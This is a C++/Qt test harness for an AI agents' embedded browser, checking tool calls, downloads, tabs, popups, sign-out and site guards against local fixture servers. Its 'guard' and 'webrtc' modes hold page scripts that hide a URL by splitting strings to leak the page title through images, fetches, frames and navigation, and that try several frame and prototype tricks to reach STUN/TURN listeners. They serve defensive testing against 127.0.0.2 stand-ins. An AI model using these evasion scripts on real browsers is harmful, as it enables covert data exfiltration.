// On the X display of $DISPLAY, with the web engine library: drives the agents' browser against
// a page server of its own on 127.0.0.1 and prints one line per step ("<step>: <reply>").
//   web_browser_child run <data folder> <project folder>
//   web_browser_child shot <data folder> <panel.png> <menu.png>   (the README's pictures)
//   web_browser_child guard <data folder>    a local page's tricks against a second server
//   web_browser_child webrtc <data folder>   a local page's WebRTC against STUN and TURN listeners
//   web_browser_child person <data folder> <empty.png> <page.png>   the person's own browsing
#include "assistant/AgentChat.h"
#include "team/browser/BrowserEngineLoader.h"
#include "team/browser/TeamBrowser.h"
#include "ui/team/BrowserPanel.h"
#include "ui/team/TeamWindow.h"

#include <QAbstractButton>
#include <QApplication>
#include <QDir>
#include <QFile>
#include <QMap>
#include <QLineEdit>
#include <QMenu>
#include <QPointer>
#include <QScreen>
#include <QSplitter>
#include <QTcpServer>
#include <QTcpSocket>
#include <QUdpSocket>
#include <QNetworkDatagram>
#include <QTimer>

#include <X11/XKBlib.h>
#include <X11/Xlib.h>
#include <X11/extensions/XTest.h>
#include <X11/keysym.h>
#include <sys/xattr.h>
#include <unistd.h>

#include <cstdio>
#include <cstdlib>
#include <deque>
#include <functional>

namespace {

QByteArray page(const QByteArray &body, const QByteArray &type = "text/html", const QByteArray &extra = {})
{
    return "HTTP/1.1 200 OK\r\nContent-Type: " + type + "\r\nContent-Length: " + QByteArray::number(body.size()) + "\r\n" + extra
           + "Connection: close\r\n\r\n" + body;
}

const QByteArray indexPage = R"HTML(<!doctype html><html><head><title>Fixture</title>
<style>body{font-family:sans-serif;background:#f4f1ea;color:#222;padding:16px} button{margin:4px}</style></head><body>
<h1 id="h">Hello fixture</h1>
<p>A small page the agents' browser tests click, type and script on.</p>
<button id="hi" onclick="document.getElementById('h').textContent='Hi there'">Say hi</button>
<form id="f" onsubmit="event.preventDefault(); document.getElementById('h').textContent='Sent ' + document.getElementById('q').value">
<input id="q" name="query" placeholder="Search"></form>
<button id="ask" onclick="document.getElementById('h').textContent = confirm('Sure?') ? 'Confirmed' : 'Declined'">Ask</button>
<button id="name" onclick="document.getElementById('h').textContent = String(prompt('Name?'))">Name</button>
<a id="dl" href="/file.txt">Get file</a>
<a id="tab" href="/other" target="_blank">New tab</a>
<button id="win" onclick="window.open('/popup', 'signin', 'width=400,height=300')">Sign in</button>
</body></html>)HTML";

// Serves the fixture pages; every answer closes its connection.
class FixtureServer final : public QTcpServer
{
public:
    // Every request line it was sent ("GET /path").
    QStringList requests;
    // Pages of a test's own, by path.
    QMap<QByteArray, QByteArray> pages;

    explicit FixtureServer(const QHostAddress &address = QHostAddress::LocalHost)
    {
        listen(address, 0);
        connect(this, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = nextPendingConnection()) {
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    const QByteArray request = socket->readAll();
                    const QByteArray path = request.split(' ').value(1);
                    requests.append(QString::fromUtf8(request.left(request.indexOf('\r'))).section(QLatin1Char(' '), 0, 1));
                    QByteArray answer;
                    if (pages.contains(path))
                        answer = page(pages.value(path));
                    else if (path == "/")
                        answer = page(indexPage);
                    else if (path == "/file.txt")
                        answer = page("one,two\n", "text/plain", "Content-Disposition: Attachment; filename=\"report:1.txt\"\r\n");
                    else if (path == "/other")
                        answer = page("<!doctype html><title>Other</title><h1>The other page</h1>");
                    else if (path == "/popup")
                        answer = page("<!doctype html><title>Sign in</title><h2>Sign in here</h2>");
                    else
                        answer = "HTTP/1.1 404 Not Found\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
                    socket->write(answer);
                    socket->disconnectFromHost();
                });
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
    }
    QString address(const QString &path = QStringLiteral("/")) const
    {
        return QStringLiteral("http://%1:%2%3").arg(serverAddress().toString()).arg(serverPort()).arg(path);
    }
};

void say(const QString &step, const QString &text)
{
    std::printf("%s: %s\n", qPrintable(step), qPrintable(QString(text).replace(QLatin1Char('\n'), QStringLiteral("\\n"))));
    std::fflush(stdout);
}

QByteArray attribute(const QString &path, const char *name)
{
    char buffer[2048];
    const ssize_t size = ::getxattr(QFile::encodeName(path).constData(), name, buffer, sizeof buffer);
    return size < 0 ? QByteArray() : QByteArray(buffer, int(size));
}

QString residentSize()
{
    QFile status(QStringLiteral("/proc/self/status"));
    status.open(QIODevice::ReadOnly);
    for (const QByteArray &line : status.readAll().split('\n')) {
        if (line.startsWith("VmRSS:"))
            return QString::fromLatin1(line.mid(6).trimmed());
    }
    return QString();
}

// Steps run one after another; each calls `next` when it is done.
class Steps
{
public:
    using Step = std::function<void(std::function<void()> next)>;
    void add(Step step) { m_steps.push_back(std::move(step)); }
    void run()
    {
        if (m_steps.empty()) {
            QTimer::singleShot(0, qApp, &QApplication::quit);
            return;
        }
        Step step = std::move(m_steps.front());
        m_steps.pop_front();
        step([this] { QTimer::singleShot(0, qApp, [this] { run(); }); });
    }

private:
    std::deque<Step> m_steps;
};

// A tool call whose reply is printed under `step`.
Steps::Step tool(TeamBrowser &browser, const QString &step, const QString &name, const QJsonObject &arguments,
                 const QString &folder = QString())
{
    return [&browser, step, name, arguments, folder](std::function<void()> next) {
        browser.runTool(name, arguments, QStringLiteral("Claude"), folder.isEmpty() ? std::nullopt : std::optional(folder),
                        [step, next](const QString &text, bool failed) {
                            say(step, text + (failed ? QStringLiteral(" (failed)") : QString()));
                            next();
                        });
    };
}

Steps::Step wait(int milliseconds)
{
    return [milliseconds](std::function<void()> next) { QTimer::singleShot(milliseconds, qApp, next); };
}

// Waits until `done` holds, at most 20 s (a loaded machine).
Steps::Step until(std::function<bool()> done)
{
    return [done](std::function<void()> next) {
        auto *timer = new QTimer(qApp);
        auto started = std::make_shared<qint64>(QDateTime::currentMSecsSinceEpoch());
        QObject::connect(timer, &QTimer::timeout, timer, [timer, done, next, started] {
            if (done() || QDateTime::currentMSecsSinceEpoch() - *started > 20000) {
                timer->deleteLater();
                next();
            }
        });
        timer->start(50);
    };
}

QJsonObject js(const QString &code)
{
    return {{QStringLiteral("code"), code}};
}

QJsonObject target(const QString &t)
{
    return {{QStringLiteral("target"), t}};
}

const QString heading = QStringLiteral("document.getElementById('h').textContent");

bool loadEngine()
{
    BrowserEngine *engine = BrowserEngineLoader::loadEngine({QStringLiteral(OMBREL_BROWSER_LIBRARY)});
    if (!engine)
        say(QStringLiteral("engine"), QStringLiteral("missing"));
    BrowserEngineLoader::setEngine(engine);
    return engine != nullptr;
}

// The Team window, kept when closed (the steps go on after it).
void showKept(TeamWindow &window)
{
    window.setAttribute(Qt::WA_DeleteOnClose, false);
    window.resize(1200, 800);
    window.show();
}

int run(const QString &dataFolder, const QString &project)
{
    FixtureServer server;
    AgentChat chat(false, dataFolder, AgentChatServices{});
    TeamBrowser &browser = chat.rooms().browser();
    TeamWindow window(chat);
    showKept(window);
    Steps steps;
    // What the process holds with the team window up and the engine not loaded, as an app that
    // never used the browser; then the engine comes in.
    steps.add(wait(1000));
    steps.add([&](std::function<void()> next) {
        say(QStringLiteral("rss-before"), residentSize());
        if (loadEngine())
            next();
        else
            QApplication::exit(3);
    });
    steps.add(tool(browser, QStringLiteral("open"), QStringLiteral("browser_open"), {{QStringLiteral("url"), server.address()}}));
    steps.add([&](std::function<void()> next) {
        say(QStringLiteral("panel"), window.browserPanel() && window.browserPanel()->isVisible() ? QStringLiteral("shown") : QStringLiteral("hidden"));
        next();
    });
    steps.add(wait(300));
    steps.add(tool(browser, QStringLiteral("look"), QStringLiteral("browser_look"), {}));
    steps.add(tool(browser, QStringLiteral("click"), QStringLiteral("browser_click"), target(QStringLiteral("say HI"))));
    steps.add(tool(browser, QStringLiteral("after-click"), QStringLiteral("browser_js"), js(heading)));
    steps.add(tool(browser, QStringLiteral("type"), QStringLiteral("browser_type"),
                   {{QStringLiteral("target"), QStringLiteral("#q")}, {QStringLiteral("text"), QStringLiteral("cats")}, {QStringLiteral("submit"), true}}));
    steps.add(tool(browser, QStringLiteral("after-type"), QStringLiteral("browser_js"), js(heading)));
    steps.add(tool(browser, QStringLiteral("js-list"), QStringLiteral("browser_js"), js(QStringLiteral("[1, 2].map(x => x * 2)"))));
    steps.add(tool(browser, QStringLiteral("js-statements"), QStringLiteral("browser_js"), js(QStringLiteral("let a = 20; a + 1"))));
    steps.add(tool(browser, QStringLiteral("agent"), QStringLiteral("browser_js"), js(QStringLiteral("navigator.userAgent"))));
    steps.add(tool(browser, QStringLiteral("microphone"), QStringLiteral("browser_js"),
                   js(QStringLiteral("navigator.mediaDevices.getUserMedia({audio: true})"
                                     ".then(() => { document.title = 'granted'; }, (e) => { document.title = e.name; }); 'asked'"))));
    steps.add(until([&] { return browser.title() != QStringLiteral("Fixture"); }));
    steps.add([&](std::function<void()> next) {
        say(QStringLiteral("microphone-answer"), browser.title());
        next();
    });
    steps.add(tool(browser, QStringLiteral("retitle"), QStringLiteral("browser_js"), js(QStringLiteral("document.title = 'Fixture'"))));
    steps.add(tool(browser, QStringLiteral("js-throw"), QStringLiteral("browser_js"), js(QStringLiteral("throw new Error('boom')"))));
    steps.add(tool(browser, QStringLiteral("confirm"), QStringLiteral("browser_click"), target(QStringLiteral("#ask"))));
    steps.add([&](std::function<void()> next) {
        say(QStringLiteral("confirm-note"), browser.lastAction().value_or(QString()));
        next();
    });
    steps.add(tool(browser, QStringLiteral("after-confirm"), QStringLiteral("browser_js"), js(heading)));
    steps.add(tool(browser, QStringLiteral("prompt"), QStringLiteral("browser_click"), target(QStringLiteral("#name"))));
    steps.add(tool(browser, QStringLiteral("after-prompt"), QStringLiteral("browser_js"), js(heading)));
    steps.add(tool(browser, QStringLiteral("download"), QStringLiteral("browser_click"), target(QStringLiteral("Get file")), project));
    steps.add(until([&] { return !browser.downloads().isEmpty() && browser.downloads().last().state != TeamBrowser::Download::State::downloading; }));
    steps.add([&](std::function<void()> next) {
        const QString path = browser.downloads().isEmpty() ? QString() : browser.downloads().last().path;
        say(QStringLiteral("downloads"), browser.downloadsText());
        QFile file(path);
        say(QStringLiteral("download-file"), file.open(QIODevice::ReadOnly) ? QString::fromUtf8(file.readAll()) : QStringLiteral("missing"));
        say(QStringLiteral("download-origin"), QString::fromUtf8(attribute(path, "user.xdg.origin.url")));
        say(QStringLiteral("download-referrer"), QString::fromUtf8(attribute(path, "user.xdg.referrer.url")));
        next();
    });
    steps.add(tool(browser, QStringLiteral("new-tab"), QStringLiteral("browser_click"), target(QStringLiteral("#tab"))));
    steps.add(until([&] { return browser.title() == QStringLiteral("Other"); }));
    steps.add(tool(browser, QStringLiteral("tabs"), QStringLiteral("browser_tabs"), {{QStringLiteral("action"), QStringLiteral("list")}}));
    steps.add(tool(browser, QStringLiteral("switch"), QStringLiteral("browser_tabs"),
                   {{QStringLiteral("action"), QStringLiteral("switch")}, {QStringLiteral("tab"), 1}}));
    steps.add(tool(browser, QStringLiteral("window"), QStringLiteral("browser_click"), target(QStringLiteral("#win"))));
    steps.add(until([&] { return browser.popup() && browser.popup()->title() == QStringLiteral("Sign in"); }));
    steps.add([&](std::function<void()> next) {
        say(QStringLiteral("popup"), browser.popup() ? browser.popup()->url().path() + QStringLiteral(" ") + browser.popup()->title()
                                                     : QStringLiteral("none"));
        say(QStringLiteral("popup-shown"), window.browserPanel()->popupFrame()->isVisible() ? QStringLiteral("yes") : QStringLiteral("no"));
        browser.closePopup();
        say(QStringLiteral("popup-closed"), browser.popup() ? QStringLiteral("no") : QStringLiteral("yes"));
        next();
    });
    // Signing out everywhere drops cookies and stored site data; the tab comes back signed out.
    steps.add(tool(browser, QStringLiteral("sign-in"), QStringLiteral("browser_js"),
                   js(QStringLiteral("document.cookie = 'who=me; max-age=3600'; localStorage.setItem('k', 'v'); document.cookie"))));
    steps.add([&](std::function<void()> next) {
        browser.signOutEverywhere();
        next();
    });
    steps.add(until([&] { return browser.lastAction() == QStringLiteral("Signed out everywhere \u00b7 site data cleared"); }));
    steps.add(until([&] { return browser.view() && !browser.view()->url().isEmpty() && !browser.isLoading(); }));
    steps.add(tool(browser, QStringLiteral("signed-out"), QStringLiteral("browser_js"),
                   js(QStringLiteral("document.cookie + '|' + localStorage.getItem('k')"))));
    // A file page inside the project reads its folder, and nothing outside it.
    steps.add(tool(browser, QStringLiteral("file"), QStringLiteral("browser_open"),
                   {{QStringLiteral("url"), project + QStringLiteral("/site/index.html")}}, project));
    steps.add(until([&] { return browser.title().contains(QStringLiteral("outside")); }));
    steps.add([&](std::function<void()> next) {
        say(QStringLiteral("file-title"), browser.title());
        next();
    });
    steps.add([&](std::function<void()> next) {
        window.close();
        say(QStringLiteral("closed"), browser.view() ? QStringLiteral("page kept") : QStringLiteral("pages gone"));
        next();
    });
    // What the process holds once the browser was used and its window closed.
    steps.add(wait(2000));
    steps.add([&](std::function<void()> next) {
        say(QStringLiteral("rss-after-close"), residentSize());
        next();
    });
    QTimer::singleShot(0, qApp, [&] { steps.run(); });
    return QApplication::exec();
}

// A local page the person allowed, whose scripts try to reach a second server on 127.0.0.2: a
// picture's address built from pieces, a fetch, a frame, a window, and a navigation set 6 s
// later, after a member's acting window. Then, with 127.0.0.2 allowed, the same page reaches it.
int guard(const QString &dataFolder)
{
    FixtureServer home;
    FixtureServer other{QHostAddress(QStringLiteral("127.0.0.2"))};
    if (!other.isListening()) {
        say(QStringLiteral("other"), QStringLiteral("not listening"));
        return 3;
    }
    const QByteArray away = other.address(QStringLiteral("")).toUtf8();
    const QByteArray split = "'ht'+'tp:/'+'/" + away.mid(7) + "'";
    home.pages.insert("/tricks", "<!doctype html><title>Secret</title><h1>Tricks</h1><script>"
                                 "new Image()['sr'+'c'] = " + split + " + '/leak?' + document.title;"
                                 "fetch(" + split + " + '/fetch').catch(() => {});"
                                 "const f = document.createElement('iframe'); f.src = " + split + " + '/frame'; document.body.appendChild(f);"
                                 "window.open(" + split + " + '/window');"
                                 "setTimeout(() => { document['loc'+'ation'] = " + split + " + '/away'; }, 6000);"
                                 "</script>");
    home.pages.insert("/picture", "<!doctype html><title>Picture</title><script>"
                                  "new Image()['sr'+'c'] = " + split + " + '/allowed';</script>");
    AgentChat chat(false, dataFolder, AgentChatServices{});
    TeamBrowser &browser = chat.rooms().browser();
    TeamWindow window(chat);
    showKept(window);
    Steps steps;
    steps.add(tool(browser, QStringLiteral("open"), QStringLiteral("browser_open"), {{QStringLiteral("url"), home.address(QStringLiteral("/tricks"))}}));
    // Past the 6 s navigation and the 4 s a member's call counts as acting.
    steps.add(wait(8000));
    steps.add([&](std::function<void()> next) {
        say(QStringLiteral("other-requests"), other.requests.join(QStringLiteral(", ")));
        say(QStringLiteral("address"), browser.address());
        say(QStringLiteral("shown"), browser.view() ? browser.view()->url().toString() : QString());
        say(QStringLiteral("tabs"), QString::number(browser.tabs().size()));
        say(QStringLiteral("note"), browser.lastAction().value_or(QString()));
        TeamBrowser::approvedSites.insert(TeamBrowser::site(QStringLiteral("127.0.0.2")));
        next();
    });
    steps.add(tool(browser, QStringLiteral("allowed-open"), QStringLiteral("browser_open"), {{QStringLiteral("url"), home.address(QStringLiteral("/picture"))}}));
    steps.add(until([&] { return !other.requests.isEmpty(); }));
    steps.add([&](std::function<void()> next) {
        say(QStringLiteral("allowed-requests"), other.requests.join(QStringLiteral(", ")));
        next();
    });
    QTimer::singleShot(0, qApp, [&] { steps.run(); });
    return QApplication::exec();
}

// A local page that tries WebRTC against STUN and TURN servers on 127.0.0.2, a UDP and a TCP
// listener there: from its own window, a fresh frame, a frame of its own markup, a window it
// opens, and after trying to put the names back. Reports what each try found, what reached the
// listeners, and that the page's ordinary request to its own server still loads.
int webrtc(const QString &dataFolder)
{
    FixtureServer home;
    QUdpSocket udp;
    QTcpServer tcp;
    if (!udp.bind(QHostAddress(QStringLiteral("127.0.0.2")), 0) || !tcp.listen(QHostAddress(QStringLiteral("127.0.0.2")), 0)) {
        say(QStringLiteral("listeners"), QStringLiteral("not listening"));
        return 3;
    }
    int datagrams = 0;
    int connections = 0;
    QObject::connect(&udp, &QUdpSocket::readyRead, &udp, [&] {
        while (udp.hasPendingDatagrams()) {
            udp.receiveDatagram();
            ++datagrams;
        }
    });
    QObject::connect(&tcp, &QTcpServer::newConnection, &tcp, [&] {
        while (QTcpSocket *socket = tcp.nextPendingConnection()) {
            ++connections;
            socket->deleteLater();
        }
    });
    const QByteArray u = QByteArray::number(udp.localPort());
    const QByteArray t = QByteArray::number(tcp.serverPort());
    const QByteArray servers = "{iceServers: [{urls: 'stun:127.0.0.2:" + u + "'},"
                               "{urls: ['turn:127.0.0.2:" + t + "?transport=tcp', 'turn:127.0.0.2:" + u + "?transport=udp', "
                               "'turns:127.0.0.2:" + t + "?transport=tcp'], username: 'u', credential: 'p'}]}";
    home.pages.insert("/rtc", "<!doctype html><title>Calls</title><body><iframe id='parsed'></iframe><script>"
                              "window.results = [];"
                              "window.attempt = (win, label) => {"
                              "  try {"
                              "    const Made = win.RTCPeerConnection || win.webkitRTCPeerConnection;"
                              "    if (!Made) { results.push(label + ':none'); return; }"
                              "    const pc = new Made(" + servers + ");"
                              "    pc.createDataChannel('d');"
                              "    pc.createOffer().then(o => pc.setLocalDescription(o));"
                              "    results.push(label + ':made');"
                              "  } catch (e) { results.push(label + ':' + e.name); }"
                              "};"
                              "attempt(window, 'page');"
                              "attempt(frames[0], 'parsed');"
                              "const blank = document.createElement('iframe'); document.body.appendChild(blank);"
                              "attempt(frames[1], 'frame');"
                              "const inner = blank.contentDocument.createElement('iframe'); blank.contentDocument.body.appendChild(inner);"
                              "attempt(frames[1][0], 'nested');"
                              "const holder = document.createElement('div'); holder.innerHTML = '<iframe></iframe>'; document.body.appendChild(holder);"
                              "attempt(frames[2], 'markup-set');"
                              "document.write('<iframe></iframe>');"
                              "attempt(frames[frames.length - 1], 'written');"
                              "const own = document.createElement('iframe');"
                              "own.srcdoc = '<script>parent.attempt(window, \"markup\")<\\/script>'; document.body.appendChild(own);"
                              "const opened = window.open(''); if (opened) attempt(opened, 'window'); else results.push('window:blocked');"
                              "try { delete window.RTCPeerConnection; } catch (e) {}"
                              "try { Object.defineProperty(window, 'RTCPeerConnection', {value: blank.contentWindow.RTCPeerConnection}); } catch (e) {}"
                              "attempt(window, 'restored');"
                              "fetch('/other').then(r => results.push('own:' + r.status), () => results.push('own:failed'));"
                              "</script></body>");
    AgentChat chat(false, dataFolder, AgentChatServices{});
    TeamBrowser &browser = chat.rooms().browser();
    TeamWindow window(chat);
    showKept(window);
    Steps steps;
    steps.add(tool(browser, QStringLiteral("open"), QStringLiteral("browser_open"), {{QStringLiteral("url"), home.address(QStringLiteral("/rtc"))}}));
    // Time for the candidates to be gathered and the servers asked.
    steps.add(wait(6000));
    steps.add(tool(browser, QStringLiteral("tries"), QStringLiteral("browser_js"), js(QStringLiteral("results.join(' ')"))));
    steps.add([&](std::function<void()> next) {
        say(QStringLiteral("udp"), QString::number(datagrams));
        say(QStringLiteral("tcp"), QString::number(connections));
        say(QStringLiteral("own-requests"), home.requests.join(QStringLiteral(", ")));
        next();
    });
    QTimer::singleShot(0, qApp, [&] { steps.run(); });
    return QApplication::exec();
}

// The person's hands on the X server: a click at a widget's centre, typed text.
class Person
{
public:
    Person()
        : m_x(XOpenDisplay(nullptr))
    {
    }
    ~Person()
    {
        if (m_x)
            XCloseDisplay(m_x);
    }
    bool ready() const { return m_x != nullptr; }
    void click(QWidget *widget)
    {
        const QPoint at = widget->mapToGlobal(widget->rect().center());
        XTestFakeMotionEvent(m_x, -1, at.x(), at.y(), 0);
        XTestFakeButtonEvent(m_x, 1, True, 10);
        XTestFakeButtonEvent(m_x, 1, False, 10);
        XSync(m_x, False);
    }
    void type(const QString &text)
    {
        for (const QChar c : text) {
            const KeySym sym = c == QLatin1Char(':') ? XK_colon : c == QLatin1Char('/') ? XK_slash : c == QLatin1Char('.') ? XK_period : KeySym(c.unicode());
            press(sym);
        }
        press(XK_Return);
    }

private:
    void press(KeySym sym)
    {
        const KeyCode code = XKeysymToKeycode(m_x, sym);
        const bool shifted = XkbKeycodeToKeysym(m_x, code, 0, 0) != sym;
        const KeyCode shift = XKeysymToKeycode(m_x, XK_Shift_L);
        if (shifted)
            XTestFakeKeyEvent(m_x, shift, True, 0);
        XTestFakeKeyEvent(m_x, code, True, 5);
        XTestFakeKeyEvent(m_x, code, False, 5);
        if (shifted)
            XTestFakeKeyEvent(m_x, shift, False, 5);
        XSync(m_x, False);
    }

    Display *m_x;
};

QString pixelText(const QImage &image, const QPoint &at)
{
    const QColor c = image.pixelColor(at);
    return QStringLiteral("%1,%2,%3").arg(c.red()).arg(c.green()).arg(c.blue());
}

// What the screen shows of the window, as the person sees it.
// The Team window at the screen's corner, at the size of the pictures, kept when closed.
void showAtTopLeft(TeamWindow &window)
{
    window.setAttribute(Qt::WA_DeleteOnClose, false);
    window.resize(1240, 760);
    window.move(0, 0);
    window.show();
}

QImage onScreen(QWidget &window)
{
    const QRect frame = window.geometry();
    return QGuiApplication::primaryScreen()->grabWindow(0, frame.x(), frame.y(), frame.width(), frame.height()).toImage();
}

// The person opens the browser column, then types the address of a coloured page on a local
// server and presses Return; what the screen shows after each.
int person(const QString &dataFolder, const QString &emptyShot, const QString &pageShot)
{
    FixtureServer server;
    server.pages.insert("/colour", "<!doctype html><title>Colour</title><style>html,body{margin:0;height:100%;background:#e0602a}"
                                   "h1{margin:0;padding:24px;font:bold 28px sans-serif;color:#fff}</style><h1>The person's page</h1>");
    AgentChat chat(false, dataFolder, AgentChatServices{});
    TeamBrowser &browser = chat.rooms().browser();
    TeamWindow window(chat);
    showAtTopLeft(window);
    Person hands;
    if (!hands.ready())
        return 3;
    // The centre of the page area, in the window's picture.
    const auto pageCentre = [&] {
        QWidget *area = window.browserPanel()->emptyState()->parentWidget();
        return window.mapFromGlobal(area->mapToGlobal(area->rect().center()));
    };
    Steps steps;
    steps.add(wait(1000));
    steps.add([&](std::function<void()> next) {
        hands.click(window.browserButton());
        next();
    });
    steps.add(until([&] { return window.browserPanel() && window.browserPanel()->isVisible(); }));
    steps.add(wait(1500));
    steps.add([&](std::function<void()> next) {
        const QImage shown = onScreen(window);
        shown.save(emptyShot);
        say(QStringLiteral("empty-state"), window.browserPanel()->emptyState()->isVisible() ? QStringLiteral("shown") : QStringLiteral("hidden"));
        say(QStringLiteral("empty-centre"), pixelText(shown, pageCentre()));
        hands.click(window.browserPanel()->addressField());
        hands.type(server.address(QStringLiteral("/colour")).mid(7));
        next();
    });
    steps.add(until([&] { return browser.title() == QStringLiteral("Colour"); }));
    // Until the page's own colour reaches the screen where the page is.
    steps.add(until([&] {
        const QImage shown = onScreen(window);
        const QPoint at = pageCentre();
        if (!shown.rect().contains(at))
            return false;
        const QColor c = shown.pixelColor(at);
        return std::abs(c.red() - 0xe0) <= 6 && std::abs(c.green() - 0x60) <= 6 && std::abs(c.blue() - 0x2a) <= 6;
    }));
    steps.add([&](std::function<void()> next) {
        const QImage shown = onScreen(window);
        shown.save(pageShot);
        say(QStringLiteral("title"), browser.title());
        say(QStringLiteral("requests"), server.requests.join(QStringLiteral(", ")));
        say(QStringLiteral("page-empty-state"), window.browserPanel()->emptyState()->isVisible() ? QStringLiteral("shown") : QStringLiteral("hidden"));
        say(QStringLiteral("page-centre"), pixelText(shown, pageCentre()));
        next();
    });
    QTimer::singleShot(0, qApp, [&] { steps.run(); });
    return QApplication::exec();
}

int shots(const QString &dataFolder, const QString &panelShot, const QString &menuShot)
{
    FixtureServer server;
    AgentChat chat(false, dataFolder, AgentChatServices{});
    TeamBrowser &browser = chat.rooms().browser();
    TeamWindow window(chat);
    showAtTopLeft(window);
    Steps steps;
    steps.add(tool(browser, QStringLiteral("open"), QStringLiteral("browser_open"), {{QStringLiteral("url"), server.address()}}));
    steps.add(tool(browser, QStringLiteral("tab"), QStringLiteral("browser_tabs"),
                   {{QStringLiteral("action"), QStringLiteral("new")}, {QStringLiteral("url"), server.address(QStringLiteral("/other"))}}));
    steps.add(until([&] { return browser.title() == QStringLiteral("Other"); }));
    steps.add(tool(browser, QStringLiteral("switch"), QStringLiteral("browser_tabs"),
                   {{QStringLiteral("action"), QStringLiteral("switch")}, {QStringLiteral("tab"), 1}}));
    steps.add(tool(browser, QStringLiteral("click"), QStringLiteral("browser_click"), target(QStringLiteral("Say hi"))));
    steps.add([&](std::function<void()> next) {
        browser.showAction(QStringLiteral("Claude clicked Say hi"));
        next();
    });
    steps.add(wait(600));
    steps.add([&](std::function<void()> next) {
        window.grab().save(panelShot);
        BrowserPanel *panel = window.browserPanel();
        // The options menu, opened from its button.
        QWidget *options = nullptr;
        for (QWidget *w : panel->findChildren<QWidget *>()) {
            if (w->accessibleName() == QStringLiteral("Browser options"))
                options = w;
        }
        if (options)
            QMetaObject::invokeMethod(options, "click");
        next();
    });
    steps.add(wait(600));
    steps.add([&](std::function<void()> next) {
        QMenu *menu = window.browserPanel()->optionsMenu();
        const QRect around = menu->geometry().adjusted(-380, -60, 40, 40).intersected(QGuiApplication::primaryScreen()->geometry());
        QGuiApplication::primaryScreen()->grabWindow(0, around.x(), around.y(), around.width(), around.height()).save(menuShot);
        menu->close();
        next();
    });
    QTimer::singleShot(0, qApp, [&] { steps.run(); });
    return QApplication::exec();
}

} // namespace

int main(int argc, char **argv)
{
    qputenv("QT_QPA_PLATFORM", "xcb");
    // The engine's sandbox cannot start as root (test machines): off for this test program only.
    if (::geteuid() == 0)
        qputenv("QTWEBENGINE_DISABLE_SANDBOX", "1");
    // A stand-in microphone and camera, so a page's request reaches the permission question.
    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--use-fake-device-for-media-stream");
    QApplication app(argc, argv);
    // The steps go on after the team window closes, as the app does.
    QApplication::setQuitOnLastWindowClosed(false);
    if (argc < 3)
        return 2;
    const QString mode = QString::fromLocal8Bit(argv[1]);
    if (mode == QLatin1String("run") && argc >= 4)
        return run(QString::fromLocal8Bit(argv[2]), QString::fromLocal8Bit(argv[3]));
    if (mode == QLatin1String("webrtc") && loadEngine())
        return webrtc(QString::fromLocal8Bit(argv[2]));
    if (mode == QLatin1String("guard") && loadEngine())
        return guard(QString::fromLocal8Bit(argv[2]));
    if (mode == QLatin1String("person") && argc >= 5 && loadEngine())
        return person(QString::fromLocal8Bit(argv[2]), QString::fromLocal8Bit(argv[3]), QString::fromLocal8Bit(argv[4]));
    if (mode == QLatin1String("shot") && argc >= 5 && loadEngine())
        return shots(QString::fromLocal8Bit(argv[2]), QString::fromLocal8Bit(argv[3]), QString::fromLocal8Bit(argv[4]));
    return 2;
}
